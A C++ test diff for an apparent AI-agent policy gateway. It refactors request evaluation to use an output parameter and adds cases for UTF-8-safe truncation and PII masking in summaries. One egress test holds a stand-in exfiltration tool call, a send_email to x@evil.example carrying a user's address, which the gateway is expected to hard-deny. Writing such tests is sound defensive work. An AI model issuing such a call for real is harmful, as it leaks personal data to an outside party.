@@ -135,9 +135,11 @@ class EvaluateTest : public ::testing::Test {
                          std::shared_ptr<const policy::ManifestPolicy> mp = nullptr,
                          trifecta::State tri = {}, bool delegate = false,
                          net::Cancellation cancel = {}, std::string suffix = "") {
-    return RunCoro(evaluateParsedRequest(q, std::move(cancel), p, body, kStart, "agent-1", "boss",
-                                     "sess-1", "trace-1", "tenant-a", "corr-1", std::move(suffix),
-                                     std::move(eng), std::move(mp), std::move(tri), delegate));
+    requestEvaluation out;
+    RunCoro(evaluateParsedRequest(q, std::move(cancel), p, body, kStart, "agent-1", "boss", "sess-1",
+                                  "trace-1", "tenant-a", "corr-1", std::move(suffix), std::move(eng),
+                                  std::move(mp), std::move(tri), delegate, out));
+    return out;
   }
 
   base::Logger logger_;
@@ -618,13 +620,26 @@ TEST(SummarizeTest, Table) {
        "t -> x: " + a118 + "\xC3\xA9" + "\xE2\x80\xA6"},
       {"known personal data masked", "mail alice@example.com or 078-05-1120",
        "t -> x: mail [REDACTED:pii.email] or [REDACTED:pii.ssn]"},
+      {"121 bytes", std::string(121, 'd'), "t -> x: " + std::string(120, 'd') + "\xE2\x80\xA6"},
+      {"four-byte character across the cut", a118 + "\xF0\x9F\x98\x80" + "z",
+       "t -> x: " + a118 + "\xE2\x80\xA6"},
+      {"malformed byte at the cut counts as one", a119 + "\xFF" + "zz",
+       "t -> x: " + a119 + "\xFF" + "\xE2\x80\xA6"},
+      {"line feeds past the cut are dropped with it", std::string(120, 'e') + "\n\n",
+       "t -> x: " + std::string(120, 'e') + "\xE2\x80\xA6"},
+      {"line feed at the cut", std::string(119, 'f') + "\nzz",
+       "t -> x: " + std::string(119, 'f') + " " + "\xE2\x80\xA6"},
+      {"masked text cut after the mask", "alice@example.com " + std::string(200, 'g'),
+       "t -> x: [REDACTED:pii.email] " + std::string(120 - 21, 'g') + "\xE2\x80\xA6"},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.name);
     std::string s = summarize("t", "x", c.text);
     EXPECT_EQ(s, c.want);
-    EXPECT_TRUE(base::ValidUTF8(s));
+    if (c.text.find('\xFF') == std::string::npos) EXPECT_TRUE(base::ValidUTF8(s));
   }
+  // Only the text's line feeds become blanks, not those of the action or the target.
+  EXPECT_EQ(summarize("t\n", "x\ny", "a\nb"), "t\n -> x\ny: a b");
 }
 
 TEST_F(EvaluateTest, SummaryIsBuiltFromTheDecodedAndScrubbedText) {
@@ -820,10 +835,10 @@ rules:
     const std::string body = R"({"tool":"send_email","arguments":)" + args + "}";
 
     trifecta::State st = trifecta::Evaluate(q->cfg().Trifecta.get(), "agent-1", "sess-1");
-    requestEvaluation r =
-        RunCoro(evaluateParsedRequest(*q, {}, P("tool_call", "send_email", args, true), body, kStart,
-                                  "agent-1", "", "sess-1", "trace-9", tenant, "", "", eng,
-                                  mp, st, false));
+    requestEvaluation r;
+    const parsed call = P("tool_call", "send_email", args, true);
+    RunCoro(evaluateParsedRequest(*q, {}, call, body, kStart, "agent-1", "", "sess-1", "trace-9",
+                                  tenant, "", "", eng, mp, st, false, r));
     EXPECT_EQ(r.res.decision, "deny");
     EXPECT_EQ(r.res.rule_id, "armed-egress");  // the manifest allowed it, the engine refused
     EXPECT_FALSE(r.hardDeny);
@@ -837,10 +852,10 @@ rules:
 
     // A recipient outside the manifest's destinations: the manifest from PostgreSQL refuses.
     const std::string outside = R"({"to":"x@evil.example","body":"for alice@example.com"})";
-    requestEvaluation refused =
-        RunCoro(evaluateParsedRequest(*q, {}, P("tool_call", "send_email", outside, true), outside,
-                                  kStart, "agent-1", "", "sess-1", "trace-9", tenant, "", "", eng,
-                                  mp, st, false));
+    requestEvaluation refused;
+    const parsed outsideCall = P("tool_call", "send_email", outside, true);
+    RunCoro(evaluateParsedRequest(*q, {}, outsideCall, outside, kStart, "agent-1", "", "sess-1",
+                                  "trace-9", tenant, "", "", eng, mp, st, false, refused));
     EXPECT_EQ(refused.res.policy_id, "manifest");
     EXPECT_TRUE(refused.hardDeny);
 
